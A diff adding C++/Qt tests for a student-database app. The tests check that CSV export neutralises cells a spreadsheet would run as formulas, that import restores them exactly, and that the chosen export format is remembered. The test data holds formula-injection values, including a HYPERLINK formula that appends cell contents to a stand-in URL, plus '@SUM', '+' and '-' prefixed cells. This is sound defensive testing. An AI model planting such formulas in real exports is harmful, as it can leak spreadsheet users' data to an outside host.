@@ -21,6 +21,7 @@
 #include <QComboBox>
 #include <QFile>
 #include <QFileDialog>
+#include <QFileInfo>
 #include <QLabel>
 #include <QMenu>
 #include <QMenuBar>
@@ -627,6 +628,113 @@ TEST_F(Import, WhatTheStudentsGridExportsComesBackUnchanged) {
     ASSERT_FALSE(exported.isEmpty());
     EXPECT_EQ(Students("f_id = 3"), before + exported.size());
     EXPECT_EQ(rows(3, " and s_id > " + QString::number(keyBefore)), exported);
+}
+
+// Export to CSV guards the cells a spreadsheet would run as formulas, and
+// the import undoes the guard: every student comes back exactly, names that
+// begin with an apostrophe of their own included, in the spreadsheet kind
+// (a byte-order mark, semicolons) as in the default one. Before the guard
+// was undone the names came back with an apostrophe in front.
+TEST_F(Import, GuardedCellsOfTheExportComeBackExactly) {
+    db.Isql(QString::fromUtf8(
+        "insert into student (s_id, familiya, imya, otchestvo, f_id, kurs, grupa) values "
+        "(9001, '=HYPERLINK(\"http://x\"&A1,\"Open\")', '-5', '''quoted', 1, 2, '+1');\n"
+        "insert into student (s_id, familiya, imya, otchestvo, f_id, kurs, grupa) values "
+        "(9002, '''=1', '@SUM(A1)', '''', 1, 3, '-К');\n"
+        "insert into student (s_id, familiya, imya, otchestvo, f_id, kurs, grupa) values "
+        "(9003, 'O''Brien', '''''', 'x', 1, 1, '''');\n"
+        "insert into fakultet values (9, 'Guarded', 'GD');\n"
+        "commit;\n"));
+    Start();
+    const QString columns =
+        "coalesce(familiya, '') || '|' || coalesce(imya, '') || '|' || coalesce(otchestvo, '') || "
+        "'|' || coalesce(kurs, '') || '|' || coalesce(grupa, '')";
+    const auto rows = [&](int faculty, const QString& extra) {
+        QStringList out =
+            db.Isql("set heading off; select " + columns +
+                    " from student where f_id = " + QString::number(faculty) + extra + ";")
+                .split('\n', Qt::SkipEmptyParts);
+        for (QString& r : out)
+            r = r.trimmed();
+        out.removeAll(QString());
+        out.sort();
+        return out;
+    };
+    const QStringList stored = rows(1, "");
+    ASSERT_TRUE(stored.contains(QString::fromUtf8("'=1|@SUM(A1)|'|3|-К")));
+
+    const struct {
+        const char* name;
+        TCsvWriteOptions options;
+        int faculty;
+    } cases[] = {
+        {"default", {}, 9},
+        {"spreadsheet, semicolons", CsvWriteOptions(TCsvFlavour::cfSpreadsheetSemicolons), 9},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        ASSERT_TRUE(main_frm->faculty_dataset->Locate("F_ID", Variant(int32_t(1)), 0));
+        const QString path = folder.FilePath(QStringLiteral("guarded-%1.csv").arg(&c - cases));
+        ASSERT_TRUE(main_frm->student_db->Actions().ExportToCsvFile(path, c.options));
+        EXPECT_TRUE(folder.ReadFile(QFileInfo(path).fileName()).contains("'=HYPERLINK"))
+            << "the formula is guarded in the file";
+        ASSERT_TRUE(main_frm->faculty_dataset->Locate("F_ID", Variant(int32_t(c.faculty)), 0));
+        const long long keyBefore = Generator();
+        RunImport(path, [&](TStudentImportWindow& d) {
+            EXPECT_TRUE(d.Summary()->text().endsWith("With problems: 0."))
+                << d.Summary()->text().toStdString();
+            QTest::mouseClick(d.ImportButton(), Qt::LeftButton);
+        });
+        EXPECT_TRUE(dialogs.ErrorTexts().isEmpty()) << dialogs.Texts().join('\n').toStdString();
+        EXPECT_EQ(rows(c.faculty, " and s_id > " + QString::number(keyBefore)), stored);
+        // A faculty of its own, emptied for the next kind: other tests of the
+        // same database bring the first faculty's students in elsewhere.
+        db.Isql("delete from student where f_id = 9; commit;");
+    }
+}
+
+// The kind of file is chosen as the file dialog's type, the spreadsheet
+// kind of the locale first, and the choice is offered again next time.
+TEST_F(Import, TheExportsKindOfFileIsChosenInItsDialogAndRemembered) {
+    Start();
+    TDBGrid* grid = main_frm->student_db;
+    QStringList offered;
+    QString selected;
+    int exports = 0;
+    // Each export to a new file: the file dialog asks before replacing one.
+    const auto file = [&] { return QStringLiteral("chosen%1.csv").arg(exports); };
+    const auto exportAs = [&](int kind) {
+        ++exports;
+        const QString path = folder.FilePath(file());
+        dialogs.onModal = [&, kind, path](QDialog& dialog) {
+            auto* files = qobject_cast<QFileDialog*>(&dialog);
+            ASSERT_TRUE(files);
+            offered = files->nameFilters();
+            selected = files->selectedNameFilter();
+            if (kind >= 0)
+                files->selectNameFilter(offered.value(kind));
+            files->selectFile(path);
+            dialog.accept();
+        };
+        grid->Actions().ExportToCsv();
+        dialogs.onModal = nullptr;
+    };
+    exportAs(2);
+    EXPECT_EQ(offered, (QStringList{"CSV for a spreadsheet, separated by semicolons (*.csv)",
+                                    "CSV for a spreadsheet, separated by commas (*.csv)",
+                                    "Plain CSV for other programs (*.csv)"}));
+    // The tests' locale writes numbers with a point: its spreadsheet splits
+    // at commas.
+    EXPECT_EQ(selected, offered[1]);
+    EXPECT_FALSE(folder.ReadFile(file()).startsWith("\xEF\xBB\xBF"));
+    EXPECT_TRUE(folder.ReadFile("options.ini").contains("[CSV_Export]\nKind=plain\n"));
+    exportAs(-1);
+    EXPECT_EQ(selected, offered[2]) << "the last choice";
+    exportAs(0);
+    EXPECT_TRUE(folder.ReadFile(file()).startsWith("\xEF\xBB\xBF"));
+    EXPECT_TRUE(folder.ReadFile(file()).contains(";"));
+    exportAs(-1);
+    EXPECT_EQ(selected, offered[0]);
 }
 
 } // namespace
